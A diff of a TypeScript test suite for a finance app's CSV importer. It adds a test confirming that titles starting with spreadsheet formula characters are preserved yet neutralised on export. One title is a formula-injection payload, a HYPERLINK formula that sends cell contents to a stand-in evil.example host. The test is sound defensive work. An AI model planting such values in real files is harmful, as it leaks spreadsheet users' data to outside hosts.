@@ -52,10 +52,12 @@ function importerOf(
   });
 }
 
+const bytesOf = (text: string) => new TextEncoder().encode(text);
+
 /** Opens the file with the guessed mapping, previews it and imports the rows marked new. */
 async function importFile(text: string, progress: number[][] = []) {
   const importer = importerOf(device);
-  const draft = importer.open('movimientos.csv', text);
+  const draft = importer.open('movimientos.csv', bytesOf(text));
   const preview = await importer.preview(draft.table, draft.mapping, draft.formats);
   const chosen = preview.rows.filter((r) => r.status === 'new');
   const summary = await importer.run(chosen, (done, total) => progress.push([done, total]));
@@ -153,11 +155,39 @@ describe('importing a CSV export', () => {
     expect(await movementsOnBackend()).toHaveLength(4);
   });
 
+  it('keeps titles a spreadsheet would run as formulas, as they were, through export and import', async () => {
+    const titles = ['=HYPERLINK("https://evil.example/?d="&A1,"Ver")', "'+57 300", '-5%', '@x'];
+    for (const [i, title] of titles.entries()) {
+      await device.transactions.add(
+        new Transaction({
+          id: `formula-${i}`,
+          type: 'expense',
+          amount: 1_000 * (i + 1),
+          date: DateTime.local(2026, 3, 5, 8 + i, 0),
+          categoryId: 'category_other',
+          title,
+          notes: '=nota',
+        }),
+      );
+    }
+    const before = await movementsOnBackend();
+    const file = await exportCsv();
+    // Only the amounts start with "-", and they are numbers.
+    expect(file).not.toMatch(/(^|;)"?([=+@]|-\D)/m);
+    const whileStored = await importFile(file);
+    expect(whileStored.preview.rows.map((r) => r.status)).toEqual(Array(4).fill('duplicate'));
+
+    await eraseEverything();
+    await importFile(file);
+    expect(await movementsOnBackend()).toEqual(before);
+    expect(before.map((m) => m.title)).toEqual(titles);
+  });
+
   it('stores and queues the rows offline; they reach the backend when the connection returns', async () => {
     const file =
       'Fecha;Descripción;Valor\n02/01/2026;UBER TRIP;-18.500\n03/01/2026;PAGO NOMINA;$ 3.200.000\n';
     const importer = importerOf(device);
-    const draft = importer.open('banco.csv', file);
+    const draft = importer.open('banco.csv', bytesOf(file));
     device.network.offline = true;
     const preview = await importer.preview(draft.table, draft.mapping, draft.formats);
     const summary = await importer.run(preview.rows, () => {});
@@ -177,7 +207,7 @@ describe('importing a CSV export', () => {
     const file =
       'Fecha;Descripción;Valor\n02/01/2026;UBER TRIP;-18.500\n03/01/2026;REF 123;-1.000\n';
     const importer = importerOf(device);
-    const draft = importer.open('banco.csv', file);
+    const draft = importer.open('banco.csv', bytesOf(file));
     const preview = await importer.preview(draft.table, draft.mapping, draft.formats);
     const names = new Map(preview.categories.map((c) => [c.id, c.name]));
     expect(
@@ -199,7 +229,7 @@ describe('importing a CSV export', () => {
         if (batches++ === 0) device.network.failNextWith(429);
       },
     });
-    const draft = importer.open('banco.csv', file);
+    const draft = importer.open('banco.csv', bytesOf(file));
     const preview = await importer.preview(draft.table, draft.mapping, draft.formats);
     const progress: unknown[][] = [];
     const summary = await importer.run(preview.rows, (...step) => progress.push(step));
